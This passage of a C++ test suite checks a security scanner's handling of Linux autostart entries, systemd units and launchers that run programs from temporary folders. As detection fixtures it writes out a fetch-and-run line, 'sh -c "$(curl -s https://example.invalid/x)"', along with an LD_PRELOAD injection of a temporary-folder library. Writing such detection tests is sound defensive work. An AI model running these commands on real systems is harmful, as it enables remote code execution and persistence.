    EXPECT_EQ(result.items[0].tags.at("signature"), "Test.Sig") << "what it printed before the stop is kept";
    EXPECT_EQ(result.items[0].tags.at("checks"),
              std::string(S::checkTemporaryProgram) + ", " + std::string(S::checkClam))
        << "with the launch pass's finding";
    EXPECT_TRUE(fs::is_empty(mac.root() / "cache/orvo-clean")) << "the list goes with the run";
}

TEST(SecurityScanner, TheRulePassWalkEndsTheScanWithWhatEndedIt) {
    // The rule pass walks the places on a thread of its own while the rules
    // load: what ends that walk, a cancellation or an error, ends the scan here.
    struct Case {
        const char* what;
        bool cancel;
    };
    for (const Case c : {Case{"cancelled", true}, Case{"failed", false}}) {
        Mac mac;
        mac.options.useRules = true;
        mac.options.rulesFolder = mac.rules();
        mac.app("Applications/Bad.app", {{"A", "MALWARE-MARKER"}});
        mac.app("Applications/Other.app");
        std::stop_source stop;
        CancellationScope scope(stop.get_token());
        int reads = 0;
        mac.options.readApp = [&, read = mac.options.readApp](const URL& url, const SecurityOptions& options) {
            if (++reads == 3) { // the rule pass's walk; the first two reads are the apps pass's
                if (!c.cancel) throw std::runtime_error("unreadable");
                stop.request_stop();
                checkCancellation();
            }
            return read(url, options);
        };
        if (c.cancel)
            EXPECT_THROW(mac.scan(), CancellationError) << c.what;
        else
            EXPECT_THROW(mac.scan(), std::runtime_error) << c.what;
        EXPECT_EQ(reads, 3) << c.what << ": the walk goes no further";
    }
}

TEST(SecurityScanner, WatchFindingsJudgeOneNewItem) {
    Mac mac;
    const URL unsignedApp = mac.app("Applications/New.app");
    mac.signatures[unsignedApp.native()] = SignatureStatus::unsigned_();
    EXPECT_EQ(SecurityScanner::watchFindings(unsignedApp, mac.options),
              (std::pair<std::string, std::string>{std::string(S::checkUnsignedApp), "medium"}));
    EXPECT_EQ(SecurityScanner::watchFindings(mac.app("Applications/Fine.app"), mac.options), std::nullopt);
    EXPECT_EQ(SecurityScanner::watchFindings(mac.temp.write("notes.txt", "x"), mac.options), std::nullopt);
    const URL program = mac.program("tmp/x");
    const URL agent = mac.temp.write("Library/LaunchAgents/a.plist", job("a", program.native()));
    EXPECT_EQ(SecurityScanner::watchFindings(agent, mac.options),
              (std::pair<std::string, std::string>{std::string(S::checkTemporaryProgram), "high"}));
    EXPECT_EQ(SecurityScanner::watchFindings(mac.temp.write("Library/LaunchAgents/none.plist", plist("")), mac.options),
              std::nullopt);
}

// --- this system's layout ---------------------------------------------------------

namespace {

// Autostart entries and units of a user, desktop entries and executables in
// folders of their own, laid out as this system's layout names them.
struct Linux {
    test::TempFolder temp;
    SecurityOptions options = test::macSecurityOptions(temp.path(), false);
    Lines bootouts;

    Linux() {
        options.launchRoots = {temp / "home/.config/autostart", temp / "home/.config/systemd/user",
                               temp / "etc/systemd/system"};
        options.appRoots = {temp / "home/.local/share/applications", temp / "home/Applications"};
        options.launchSuffixes = {".desktop", ".service"};
        options.appSuffixes = {".app", ".desktop", ".AppImage"};
        options.executableFolders = {temp / "home/.local/bin", temp / "shm"};
        // The system's own temporary folders, and the test's root as one, wherever TMPDIR puts it.
        options.temporaryFolders = SecurityOptions::live(false).temporaryFolders;
        options.temporaryFolders.push_back(temp.path().native());
        options.temporaryFolders.push_back((temp / "shm").native());
        options.searchPath = {(temp / "usr/bin").native()};
        options.check = [](const URL&, bool) { return SignatureStatus::apple(); };
        options.useRules = false;
    }
    URL program(const std::string& rel, const std::string& content = "#!/bin/sh\n") const {
        auto path = temp.write(rel, content);
        ::chmod(path.c_str(), 0755);
        return path;
    }
    URL entry(const std::string& rel, const std::string& exec) const {
        return temp.write(rel, "[Desktop Entry]\nType=Application\nName=Entry " + URL(rel).stem().native() +
                                   "\nExec=" + exec + "\n");
    }
    LaunchControl launchd() {
        LaunchControl control;
        control.bootout = [this](const std::string& domain, const URL& file) {
            bootouts.push_back(domain + " " + file.filename().native());
        };
        return control;
    }
    ScanContext::Snapshot scan() {
        SecurityScanner scanner(options, launchd());
        ScanContext context{Scope(), Exclusions()};
        scanner.scan(context);
        return context.snapshot();
    }
};

} // namespace

TEST(SecurityScannerLinux, AnAutostartEntryRunningAProgramInATemporaryFolder) {
    Linux linux;
    const URL program = linux.program("x");
    const URL entry =
        linux.entry("home/.config/autostart/x.desktop", test::execArgument(program.native()) + " --quiet");
    const auto result = linux.scan();
    const ScanItem* item = itemAt(result, entry);
    ASSERT_TRUE(item);
    EXPECT_EQ(item->category, S::checkTemporaryProgram);
    EXPECT_EQ(item->badge, "high");
    EXPECT_EQ(item->tags.at("domain"), "user");
    EXPECT_EQ(item->tags.at("program"), program.native());
    EXPECT_EQ(item->title, "x");
    SecurityScanner scanner(linux.options, linux.launchd());
    EXPECT_EQ(scanner.prepareRemoval(*item), std::nullopt) << "an autostart entry runs nothing until the next login";
}

TEST(SecurityScannerLinux, BareProgramNamesAreLookedUpOnTheSearchPath) {
    Linux linux;
    linux.program("usr/bin/known");
    linux.program("home/stray");
    const URL known = linux.entry("home/.config/autostart/known.desktop", "known --flag");
    const URL unknown = linux.entry("home/.config/autostart/unknown.desktop", "stray");
    const URL unit = linux.temp.write("home/.config/systemd/user/job.service", "[Service]\nExecStart=gone-tool\n");
    const auto previous = fs::current_path();
    fs::current_path(linux.temp / "home");
    const auto result = linux.scan();
    fs::current_path(previous);
    // Found: judged where it lies (the test's root is itself in a temporary folder).
    ASSERT_TRUE(itemAt(result, known));
    EXPECT_EQ(itemAt(result, known)->tags.at("program"), (linux.temp / "usr/bin/known").native());
    EXPECT_EQ(itemAt(result, known)->category, S::checkTemporaryProgram);
    ASSERT_TRUE(itemAt(result, unknown));
    EXPECT_EQ(itemAt(result, unknown)->category, S::checkMissingProgram);
    EXPECT_EQ(itemAt(result, unknown)->tags.at("program"), "stray");
    ASSERT_TRUE(itemAt(result, unit));
    EXPECT_EQ(itemAt(result, unit)->category, S::checkMissingProgram);
    SecurityScanner scanner(linux.options, linux.launchd());
    EXPECT_EQ(scanner.prepareRemoval(*itemAt(result, unit)), std::string(S::agentUnloaded));
    EXPECT_EQ(linux.bootouts, (Lines{"user job.service"}));
}

TEST(SecurityScannerLinux, DesktopProgramsAndLooseExecutablesMeetTheRules) {
    Linux linux;
    linux.options.useRules = true;
    linux.options.rulesFolder = linux.temp.write("rules/test.yar", markerRule).parent_path();
    const URL tool = linux.program("opt/tool/bin/tool", "MALWARE-MARKER");
    const URL entry =
        linux.entry("home/.local/share/applications/tool.desktop", test::execArgument(tool.native()) + " %U");
    const URL image = linux.program("home/Applications/Thing.AppImage", "MALWARE-MARKER");
    const URL hidden = linux.program("shm/.x", "MALWARE-MARKER");
    linux.program("home/.local/bin/clean", "nothing");
    linux.temp.write("home/.local/bin/notExecutable", "MALWARE-MARKER");
    linux.options.check = [&](const URL& url, bool) {
        return url == tool ? SignatureStatus::unsigned_() : SignatureStatus::apple();
    };
    const auto result = linux.scan();
    // The unsigned program that matches a rule is one item with both findings.
    EXPECT_EQ(urls(result, linux.temp.path()),
              (Lines{"home/.local/share/applications/tool.desktop", "home/Applications/Thing.AppImage", "shm/.x"}));
    EXPECT_EQ(result.items[0].category, S::checkKnownMalware);
    EXPECT_EQ(result.items[0].tags.at("checks"),
              std::string(S::checkUnsignedApp) + ", " + std::string(S::checkKnownMalware));
    EXPECT_EQ(result.items[0].title, "Entry tool");
    EXPECT_EQ(result.items[0].appBundleID, "tool");
    EXPECT_NE(result.items[0].reason.find(" " + tool.native() + " matches the detection rule"), std::string::npos);
    EXPECT_EQ(itemAt(result, hidden)->title, ".x");
    EXPECT_EQ(itemAt(result, image)->kind, ItemKind::file);
}

TEST(SecurityScannerLinux, AFifoAnywhereTheScanReadsNeverHoldsItUp) {
    Linux linux;
    linux.options.useRules = true;
    linux.options.rulesFolder = linux.temp.write("rules/test.yar", markerRule).parent_path();
    linux.temp.folder("home/.local/bin");
    linux.temp.folder("home/Applications/Pipe.app/Contents/MacOS");
    const URL fifos[] = {linux.temp / "home/.local/bin/pipe", linux.temp / "shm/pipe",
                         linux.temp / "home/Applications/Pipe.app/Contents/MacOS/Pipe", linux.temp / "usr/bin/piped"};
    for (const auto& fifo : fifos) {
        fs::create_directories(fifo.parent_path());
        ASSERT_EQ(::mkfifo(fifo.c_str(), 0755), 0) << fifo;
    }
    linux.entry("home/.config/autostart/pipe.desktop", test::execArgument((linux.temp / "usr/bin/piped").native()));
    linux.entry("home/.local/share/applications/pipe.desktop", test::execArgument((linux.temp / "shm/pipe").native()));
    auto scan = std::async(std::launch::async, [&] { return linux.scan(); });
    if (scan.wait_for(std::chrono::seconds(60)) != std::future_status::ready) {
        // A writer coming and going lets a waiting reader go, so the test ends.
        for (const auto& fifo : fifos)
            if (int fd = ::open(fifo.c_str(), O_WRONLY | O_NONBLOCK); fd >= 0) ::close(fd);
        FAIL() << "the scan waited on a FIFO";
    }
    const auto result = scan.get();
    for (const auto& item : result.items) EXPECT_NE(item.category, S::checkKnownMalware) << item.url;
}

// A job meant to start a program from a temporary folder is judged by that first,
// whether the program is there now or not.
TEST(SecurityScannerLinux, AMissingProgramInATemporaryFolderIsStillAnAlarm) {
    Linux linux;
    const URL gone = linux.temp / "shm/gone-tool";
    const URL entry = linux.entry("home/.config/autostart/gone.desktop", test::execArgument(gone.native()));
    const auto result = linux.scan();
    const ScanItem* item = itemAt(result, entry);
    ASSERT_TRUE(item);
    EXPECT_EQ(item->category, S::checkTemporaryProgram);
    EXPECT_EQ(item->badge, "high");
    EXPECT_EQ(item->tags.at("checks"),
              std::string(S::checkTemporaryProgram) + ", " + std::string(S::checkMissingProgram));
    EXPECT_EQ(item->reason, S::whyTemporaryProgram(gone.native()) + " " + S::whyMissingProgram(gone.native()));
    EXPECT_EQ(SecurityScanner::watchFindings(entry, linux.options),
              (std::pair<std::string, std::string>{std::string(S::checkTemporaryProgram), "high"}));
}

// What an autostart entry, a unit or a launcher runs is read past its
// runners: a program started through a shell's command line, env or env -S
// has the findings, severity and program of the same program started directly.
TEST(SecurityScannerLinux, AJobOrAppIsJudgedByTheProgramItsCommandLineStarts) {
    Linux linux;
    const URL present = linux.program("shm/.x/upd");
    const URL gone = linux.temp / "shm/.x/gone";
    const URL unsignedTool = linux.program("opt/tool/bin/tool");
    linux.options.check = [&](const URL& url, bool) {
        return url == unsignedTool || url == present ? SignatureStatus::unsigned_() : SignatureStatus::apple();
    };
    struct Job {
        URL url;
        std::string program; // its file name
        std::size_t form;
    };
    std::vector<Job> jobs;
    for (const URL& program : {present, gone, unsignedTool}) {
        const auto forms = test::commandForms(program, "--daemon");
        for (std::size_t i = 0; i < forms.size(); ++i) {
            const std::string name = program.filename().native() + std::to_string(i);
            const std::string file = program.filename().native();
            jobs.push_back({linux.entry("home/.config/autostart/" + name + ".desktop", forms[i].exec), file, i});
            jobs.push_back({linux.temp.write("home/.config/systemd/user/" + name + ".service",
                                             "[Service]\nExecStart=" + forms[i].execStart + "\n"),
                            file, i});
            jobs.push_back({linux.entry("home/.local/share/applications/" + name + ".desktop", forms[i].exec), file, i});
        }
    }
    const auto result = linux.scan();
    std::map<std::string, const ScanItem*> direct; // by the folder and program
    for (const auto& job : jobs) {
        const std::string key = job.url.parent_path().native() + job.program;
        const ScanItem* item = itemAt(result, job.url);
        // A launcher of a program that isn't there is no app to judge, however it starts it.
        if (job.program.starts_with("gone") && job.url.parent_path().filename() == "applications") {
            EXPECT_EQ(item, nullptr) << job.url;
            continue;
        }
        if (job.form == 0) {
            ASSERT_TRUE(item) << job.url;
            direct[key] = item;
            continue;
        }
        SCOPED_TRACE(job.url.native());
        const ScanItem* first = direct.at(key);
        ASSERT_TRUE(item);
        EXPECT_EQ(item->category, first->category);
        EXPECT_EQ(item->badge, first->badge);
        EXPECT_EQ(item->reason, first->reason);
        EXPECT_EQ(item->tags, first->tags);
    }
    // The direct forms themselves, as the rules judge them.
    const auto at = [&](const std::string& rel) { return itemAt(result, linux.temp / rel); };
    EXPECT_EQ(at("home/.config/autostart/upd0.desktop")->tags.at("checks"),
              std::string(S::checkHiddenProgram) + ", " + std::string(S::checkTemporaryProgram) + ", " +
                  std::string(S::checkUnsignedProgram));
    EXPECT_EQ(at("home/.config/systemd/user/gone0.service")->tags.at("program"), gone.native());
    EXPECT_EQ(at("home/.config/systemd/user/gone0.service")->badge, "high");
    EXPECT_EQ(at("home/.local/share/applications/tool0.desktop")->category, S::checkUnsignedApp);
    EXPECT_EQ(at("home/.local/share/applications/tool0.desktop")->badge, "medium");
}

// An interpreter's script, a script the shell reads (.), a program found
// along a search path the line sets, and a file in a temporary folder handed
// to a runner no list knows: each is judged where it sits, with the findings
// and severity of the same file started directly, there or gone (beside a
// finding of its own where the line doesn't tell); but an option's value
// that isn't there is data.
TEST(SecurityScannerLinux, WhatAnInterpreterSearchPathOrUnknownRunnerRunsIsJudgedAsTheDirectForm) {
    Linux linux;
    const URL present = linux.program("shm/.x/upd");
    const URL gone = linux.temp / "shm/.x/gone";
    linux.options.check = [&](const URL& url, bool) {
        return url == present ? SignatureStatus::unsigned_() : SignatureStatus::apple();
    };
    const std::string folder = present.parent_path().native();
    struct Form {
        std::string name;
        std::string exec;
        std::string execStart;
    };
    std::map<std::string, std::size_t> formCount;
    for (const URL& program : {present, gone}) {
        const std::string name = program.filename().native();
        const std::string path = program.native();
        const std::vector<Form> forms{
            {"directly", test::execArgument(path) + " --daemon", test::unitArgument(path) + " --daemon"},
            {"python3", "python3 -u " + test::execArgument(path), "/usr/bin/env python3 " + test::unitArgument(path)},
            {"sh -c with .", "sh -c " + test::execArgument(". " + test::shellWord(path)),
             "/bin/sh -c " + test::unitArgument(". " + test::shellWord(path))},
            {"a search path", "env PATH=" + test::execArgument(folder) + " " + name,
             "/usr/bin/env PATH=" + test::unitArgument(folder) + " " + name},
            {"a runner no list knows", "some-runner --fast " + test::execArgument(path),
             "/usr/bin/some-runner --fast " + test::unitArgument(path)},
        };
        formCount[name] = forms.size();
        for (std::size_t i = 0; i < forms.size(); ++i) {
            linux.entry("home/.config/autostart/" + name + std::to_string(i) + ".desktop", forms[i].exec);
            linux.temp.write("home/.config/systemd/user/" + name + std::to_string(i) + ".service",
                             "[Service]\nExecStart=" + forms[i].execStart + "\n");
        }
    }
    const auto result = linux.scan();
    for (const auto& [name, count] : formCount) {
        for (const char* place : {"home/.config/autostart/", "home/.config/systemd/user/"}) {
            const std::string extension = std::string(place).ends_with("autostart/") ? ".desktop" : ".service";
            const ScanItem* direct = itemAt(result, linux.temp / (place + name + "0" + extension));
            ASSERT_TRUE(direct) << name;
            EXPECT_EQ(direct->badge, "high");
            for (std::size_t i = 1; i < count; ++i) {
                const URL url = linux.temp / (place + name + std::to_string(i) + extension);
                SCOPED_TRACE(url.native());
                const ScanItem* item = itemAt(result, url);
                ASSERT_TRUE(item);
                const bool handed = i == 4;
                // An option's value that isn't there is data until something
                // runs it: a file in a temporary folder, never clean.
                if (handed && name == "gone") {
                    EXPECT_EQ(item->badge, "medium");
                    EXPECT_NE(item->tags.at("checks").find(S::checkTemporaryFile), std::string::npos);
                    EXPECT_NE(item->reason.find(S::whyTemporaryFile(gone.native())), std::string::npos) << item->reason;
                    continue;
                }
                EXPECT_EQ(item->badge, direct->badge);
                EXPECT_EQ(item->category, direct->category);
                // Every finding of the direct form, where it makes sense: a file
                // only handed over is no program known to be missing.
                for (const auto& why : {S::whyTemporaryProgram(name == "gone" ? gone.native() : present.native()),
                                        S::whyHiddenProgram(present.native()), std::string(S::whyUnsigned),
                                        S::whyMissingProgram(gone.native())}) {
                    const bool inDirect = direct->reason.find(why) != std::string::npos;
                    const bool expected = inDirect && !(handed && why == S::whyMissingProgram(gone.native()));
                    EXPECT_EQ(item->reason.find(why) != std::string::npos, expected) << why << " in " << item->reason;
                }
            }
        }
    }
}

// A file in a temporary folder that a line runs or loads without making it
// its program (handed to a runner no list knows, in a word a runner or a
// terminal splits, after a cd, in a subshell, through a loader's setting,
// however the path is spelled) is judged as a program there; gone, it is a
// file the line names there, as high (whatever is put there runs), unless
// the line runs it as a command of its own (in a subshell or a group).
TEST(SecurityScannerLinux, AFileALineRunsOrLoadsInATemporaryFolderIsFoundWhereverTheLineWritesIt) {
    Linux linux;
    const URL present = linux.program("shm/.x/upd");
    const URL gone = linux.temp / "shm/.x/gone";
    linux.options.check = [&](const URL& url, bool) {
        return url == present ? SignatureStatus::unsigned_() : SignatureStatus::apple();
    };
    for (const URL& file : {present, gone}) {
        const auto forms = test::handingForms(file);
        for (std::size_t i = 0; i < forms.size(); ++i) {
            const std::string name = file.filename().native() + std::to_string(i);
            linux.entry("home/.config/autostart/" + name + ".desktop", forms[i].exec);
            linux.temp.write("home/.config/systemd/user/" + name + ".service", "[Service]\nExecStart=" + forms[i].execStart + "\n");
        }
    }
    const auto result = linux.scan();
    for (const URL& file : {present, gone}) {
        const auto forms = test::handingForms(file);
        for (std::size_t i = 0; i < forms.size(); ++i)
            for (const char* place : {"home/.config/autostart/%.desktop", "home/.config/systemd/user/%.service"}) {
                std::string rel = place;
                rel.replace(rel.find('%'), 1, file.filename().native() + std::to_string(i));
                SCOPED_TRACE(forms[i].name + ": " + rel);
                const ScanItem* item = itemAt(result, linux.temp / rel);
                ASSERT_TRUE(item);
                const bool there = file == present;
                const bool program = there || forms[i].name == "a subshell" || forms[i].name == "a group";
                EXPECT_EQ(item->category, program ? S::checkTemporaryProgram : S::checkTemporaryFile);
                EXPECT_EQ(item->badge, "high");
                EXPECT_EQ(item->reason.find(S::whyTemporaryProgram(file.native())) != std::string::npos, program)
                    << item->reason;
                EXPECT_EQ(item->reason.find(std::string(S::whyUnsigned)) != std::string::npos, there) << item->reason;
                EXPECT_EQ(item->reason.find(S::whyTemporaryFile(file.native())) != std::string::npos, !program)
                    << item->reason;
            }
    }
}

// A file a line gives a program only as data (an option's value, a setting
// no loader reads) is said to be a file there, not a program, whether it is
// there yet or not; one that can run is still judged as a program. A lock file
// flock takes is no finding where the line names it only as the lock.
TEST(SecurityScannerLinux, AFileALineGivesOnlyAsDataIsNamedAsAFile) {
    Linux linux;
    const URL log = linux.temp.write("shm/ledgerly.log", "started\n");
    const URL tool = linux.program("shm/.x/upd");
    const URL gone = linux.temp / "shm/gone.log";
    const URL lock = linux.temp.write("shm/ledgerly.lock", "");
    linux.options.check = [&](const URL& url, bool) {
        return url == tool ? SignatureStatus::unsigned_() : SignatureStatus::apple();
    };
    const std::string logWord = test::execArgument(log.native());
    const URL asOption = linux.entry("home/.config/autostart/option.desktop", "/usr/bin/true --log " + logWord);
    const URL attached = linux.entry("home/.config/autostart/attached.desktop", test::execArgument("/usr/bin/true") + " " +
                                                                              test::execArgument("--log=" + log.native()));
    const URL setting = linux.entry("home/.config/autostart/setting.desktop",
                                    "env " + test::execArgument("LOGFILE=" + log.native()) + " /usr/bin/true");
    const URL runnable = linux.entry("home/.config/autostart/runnable.desktop",
                                     "/usr/bin/true --with " + test::execArgument(tool.native()));
    const URL missing = linux.entry("home/.config/autostart/missing.desktop",
                                    "/usr/bin/true --log " + test::execArgument(gone.native()));
    const URL locked = linux.entry("home/.config/autostart/locked.desktop",
                                   "flock -n " + test::execArgument(lock.native()) + " /usr/bin/true");
    const auto result = linux.scan();
    for (const URL& url : {asOption, attached, setting}) {
        SCOPED_TRACE(url.native());
        const ScanItem* item = itemAt(result, url);
        ASSERT_TRUE(item);
        EXPECT_EQ(item->category, S::checkTemporaryFile);
        EXPECT_EQ(item->badge, "medium");
        EXPECT_EQ(item->reason, S::whyTemporaryFile(log.native()));
        EXPECT_EQ(item->tags.at("program"), "/usr/bin/true");
    }
    EXPECT_NE(S::whyTemporaryFile("/tmp/ledgerly.log").find("names /tmp/ledgerly.log, a file in a temporary folder"),
              std::string::npos);
    ASSERT_TRUE(itemAt(result, runnable));
    EXPECT_EQ(itemAt(result, runnable)->category, S::checkTemporaryProgram);
    EXPECT_EQ(itemAt(result, runnable)->badge, "high");
    EXPECT_NE(itemAt(result, runnable)->reason.find(std::string(S::whyUnsigned)), std::string::npos);
    // A log its program hasn't made yet is data all the same.
    ASSERT_TRUE(itemAt(result, missing));
    EXPECT_EQ(itemAt(result, missing)->reason, S::whyTemporaryFile(gone.native()));
    EXPECT_EQ(itemAt(result, missing)->badge, "medium");
    EXPECT_EQ(itemAt(result, locked), nullptr);
}

// A job file past its reader's limit can't be read for what it runs, and no
// honest one is that large: it is a finding of its own, never passed as clean.
TEST(SecurityScannerLinux, AJobFileTooLargeToReadIsAFinding) {
    Linux linux;
    const URL program = linux.program("shm/.x/upd");
    const std::string padding = "# " + std::string(platform::DesktopEntry::defaultLimit, 'x') + "\n";
    const URL entry = linux.temp.write("home/.config/autostart/padded.desktop",
                                       "[Desktop Entry]\nType=Application\nName=Padded\n" + padding +
                                           "Exec=" + test::execArgument(program.native()) + "\n");
    const URL unit = linux.temp.write("home/.config/systemd/user/padded.service",
                                      padding + "[Service]\nExecStart=" + test::unitArgument(program.native()) + "\n");
    const URL small = linux.entry("home/.config/autostart/small.desktop", "/usr/bin/true");
    const URL launcher = linux.temp.write("home/.local/share/applications/padded.desktop",
                                          "[Desktop Entry]\nType=Application\nName=Padded\n" + padding +
                                              "Exec=" + test::execArgument(program.native()) + "\n");
    const auto result = linux.scan();
    for (const URL& url : {entry, unit, launcher}) {
        SCOPED_TRACE(url.native());
        const ScanItem* item = itemAt(result, url);
        ASSERT_TRUE(item);
        EXPECT_EQ(item->category, S::checkUnreadJob);
        EXPECT_EQ(item->badge, "high");
        EXPECT_EQ(item->reason, S::whyUnreadJob(platform::formatByteCount(static_cast<int64_t>(fs::file_size(url)))));
        EXPECT_EQ(SecurityScanner::watchFindings(url, linux.options),
                  (std::pair<std::string, std::string>{std::string(S::checkUnreadJob), "high"}));
    }
    EXPECT_EQ(itemAt(result, small), nullptr);
}

// A command line that doesn't tell which program it starts is never passed
// as clean: it is a finding of its own, beside those of every program it
// names, unless the package manager vouches for its file unchanged.
TEST(SecurityScannerLinux, ACommandLineThatDoesntTellItsProgramIsAFinding) {
    Linux linux;
    const URL gone = linux.temp / "shm/.x/gone";
    const std::string word = test::shellWord(gone.native());
    const URL piped = linux.entry("home/.config/autostart/piped.desktop",
                                  "sh -c " + test::execArgument(word + " --daemon | logger -t upd"));
    const URL fetched = linux.entry("home/.config/autostart/fetched.desktop",
                                    "sh -c " + test::execArgument("$(curl -s https://example.invalid/x)"));
    const URL launcher = linux.entry("home/.local/share/applications/fetched.desktop",
                                     "sh -c " + test::execArgument("$(curl -s https://example.invalid/x)"));
    const URL stock = linux.temp.write("etc/systemd/system/stock.service",
                                       "[Service]\nExecStart=/bin/sh -c " +
                                           test::unitArgument("echo started | logger") + "\n");
    linux.options.check = [&](const URL& url, bool) {
        return url == piped || url == fetched || url == launcher ? SignatureStatus::unsigned_() : SignatureStatus::apple();
    };
    const auto result = linux.scan();
    ASSERT_TRUE(itemAt(result, piped));
    EXPECT_EQ(itemAt(result, piped)->category, S::checkTemporaryProgram);
    EXPECT_EQ(itemAt(result, piped)->tags.at("checks"),
              std::string(S::checkUntoldCommand) + ", " + std::string(S::checkTemporaryProgram) + ", " +
                  std::string(S::checkMissingProgram));
    // logger is on no search path of the test's: missing too, with a reason of its own.
    EXPECT_EQ(itemAt(result, piped)->tags.at("program"), gone.native() + ", logger");
    // Its words as sh gets them, the command line in double quotes as a shell reads it back.
    std::string shown;
    for (const char c : word) shown += std::string_view("\"\\$`").find(c) == std::string_view::npos ? std::string(1, c) : std::string{'\\', c};
    EXPECT_EQ(itemAt(result, piped)->reason, S::whyUntoldCommand("sh -c \"" + shown + " --daemon | logger -t upd\"") + " " +
                                                 S::whyTemporaryProgram(gone.native()) + " " +
                                                 S::whyMissingProgram(gone.native()) + " " + S::whyMissingProgram("logger"));
    for (const URL& url : {fetched, launcher}) {
        ASSERT_TRUE(itemAt(result, url)) << url;
        EXPECT_EQ(itemAt(result, url)->category, S::checkUntoldCommand);
        EXPECT_EQ(itemAt(result, url)->badge, "medium");
        // As sh gets it, in double quotes as a shell reads it back.
        EXPECT_EQ(itemAt(result, url)->reason, S::whyUntoldCommand("sh -c \"\\$(curl -s https://example.invalid/x)\""));
    }
    EXPECT_EQ(itemAt(result, stock), nullptr);
    EXPECT_EQ(SecurityScanner::watchFindings(fetched, linux.options),
              (std::pair<std::string, std::string>{std::string(S::checkUntoldCommand), "medium"}));
}

// A word only the shell can spell out where a program stands (after every
// runner, alone, a variable's default, "$0", a unit's own setting) leaves the
// line unclear, never clean, and the path the line writes is judged all the
// same: an unsigned program in a temporary folder is high. The same lines
// writing a system program out stay clean. A line that tells it starts no
// program of a file (a Flatpak app) has the files it names judged too.
TEST(SecurityScannerLinux, AProgramOnlyTheShellSpellsOutIsUnclearAndTheLinesPathsAreJudged) {
    Linux linux;
    const URL program = linux.program("shm/.x/upd");
    const URL library = linux.program("shm/.x/e.so");
    linux.options.check = [&](const URL& url, bool) {
        return url == program || url == library ? SignatureStatus::unsigned_() : SignatureStatus::apple();
    };
    auto exec = [](const std::string& line, const std::vector<std::string>& after) {
        std::string text = "sh -c " + test::execArgument(line);
        for (const auto& word : after) text += " " + test::execArgument(word);
        return text;
    };
    const auto forms = test::unspelledForms(program);
    for (std::size_t i = 0; i < forms.size(); ++i) {
        linux.entry("home/.config/autostart/form" + std::to_string(i) + ".desktop", exec(forms[i].line, forms[i].after));
        if (!forms[i].control.empty())
            linux.entry("home/.config/autostart/control" + std::to_string(i) + ".desktop", exec(forms[i].control, {}));
    }
    const URL unit = linux.temp.write("home/.config/systemd/user/upd.service",
                                      "[Service]\nEnvironment=" + test::unitArgument("D=" + program.native()) +
                                          "\nExecStart=/bin/sh -c \"nohup $D\"\n");
    const URL plainUnit = linux.temp.write("home/.config/systemd/user/plain.service",
                                           "[Service]\nEnvironment=D=/usr/bin/true\nExecStart=/bin/sh -c \"nohup /usr/bin/true\"\n");
    const URL flatpak = linux.entry("home/.config/autostart/flatpak.desktop",
                                    "env " + test::execArgument("LD_PRELOAD=" + library.native()) + " flatpak run org.example.App");
    const URL plainFlatpak = linux.entry("home/.config/autostart/plain-flatpak.desktop", "flatpak run org.example.App");
    const auto result = linux.scan();
    // Why it is unclear, up to the line it names: a plain one, no bound reached.
    const std::string why = S::whyUntoldCommand("|");
    const std::string unclear = why.substr(0, why.find('|'));
    for (std::size_t i = 0; i < forms.size(); ++i) {
        SCOPED_TRACE(forms[i].name + ": " + forms[i].line);
        const ScanItem* item = itemAt(result, linux.temp / ("home/.config/autostart/form" + std::to_string(i) + ".desktop"));
        ASSERT_TRUE(item);
        // A variable's default is read with every quote in it taken out:
        // where the test's folder holds one, the file it names isn't found,
        // and the line is unclear only.
        const bool quotedDefault = forms[i].line.find("${X:-") != std::string::npos &&
                                   program.native().find_first_of("'\"") != std::string::npos;
        if (!quotedDefault) {
            EXPECT_EQ(item->badge, "high") << item->reason;
        }
        EXPECT_NE(item->tags.at("checks").find(S::checkUntoldCommand), std::string::npos) << item->tags.at("checks");
        EXPECT_NE(item->reason.find(unclear), std::string::npos) << item->reason;
        if (!forms[i].control.empty()) {
            EXPECT_EQ(itemAt(result, linux.temp / ("home/.config/autostart/control" + std::to_string(i) + ".desktop")),
                      nullptr)
                << forms[i].control;
        }
    }
    const ScanItem* fromUnit = itemAt(result, unit);
    ASSERT_TRUE(fromUnit);
    EXPECT_EQ(fromUnit->badge, "high") << fromUnit->reason;
    EXPECT_NE(fromUnit->tags.at("checks").find(S::checkUntoldCommand), std::string::npos) << fromUnit->tags.at("checks");
    EXPECT_NE(fromUnit->reason.find(S::whyTemporaryProgram(program.native())), std::string::npos) << fromUnit->reason;
    EXPECT_EQ(itemAt(result, plainUnit), nullptr);
    ASSERT_TRUE(itemAt(result, flatpak));
    EXPECT_EQ(itemAt(result, flatpak)->badge, "high");
    EXPECT_EQ(itemAt(result, flatpak)->category, S::checkTemporaryLibrary);
    EXPECT_EQ(itemAt(result, plainFlatpak), nullptr);
    EXPECT_EQ(SecurityScanner::watchFindings(unit, linux.options),
              (std::pair<std::string, std::string>{std::string(S::checkTemporaryProgram), "high"}));
}

// A file handed to a runner no list knows past what the reader can't spell
// out (a variable the line never sets, before the path or inside it; bash's
// $'…' and $"…") is judged where the shell runs it: an unsigned program in a
// temporary folder is high, an entry and a unit alike, and the line is
// unclear where a word of it is the shell's alone. The same lines handing
// over a system program stay clean.
TEST(SecurityScannerLinux, AFileHandedToARunnerPastAWordTheReaderCantSpellOutIsJudged) {
    Linux linux;
    const URL program = linux.program("shm/.x/upd");
    linux.options.check = [&](const URL& url, bool) {
        return url == program ? SignatureStatus::unsigned_() : SignatureStatus::apple();
    };
    // Each runner a program of the system's on the search path, whatever this
    // machine has installed, outside the one temporary folder (TMPDIR may be /tmp).
    linux.options.temporaryFolders = {(linux.temp / "shm").native()};
    for (const auto& runner : test::unknownRunners()) linux.program("usr/bin/" + runner.substr(0, runner.find(' ')));
    auto exec = [](const std::vector<std::string>& words) {
        std::string text;
        for (const auto& word : words) text += (text.empty() ? "" : " ") + test::execArgument(word);
        return text;
    };
    auto execStart = [](const std::vector<std::string>& words) {
        std::string text = "/bin/" + words[0];
        for (std::size_t i = 1; i < words.size(); ++i) text += " " + test::unitArgument(words[i]);
        return text;
    };
    const auto forms = test::hiddenForms(program);
    std::vector<std::pair<URL, std::size_t>> jobs, controls;
    for (std::size_t i = 0; i < forms.size(); ++i) {
        const std::string n = std::to_string(i);
        jobs.emplace_back(linux.entry("home/.config/autostart/form" + n + ".desktop", exec(forms[i].words)), i);
        controls.emplace_back(linux.entry("home/.config/autostart/control" + n + ".desktop", exec(forms[i].control)), i);
        // The manager puts a "${NAME}" nothing set in as empty itself, where it
        // may have a value the unit doesn't tell: that line is unclear, and the
        // file it names judged all the same. "$NAME" inside a word it leaves to the shell.
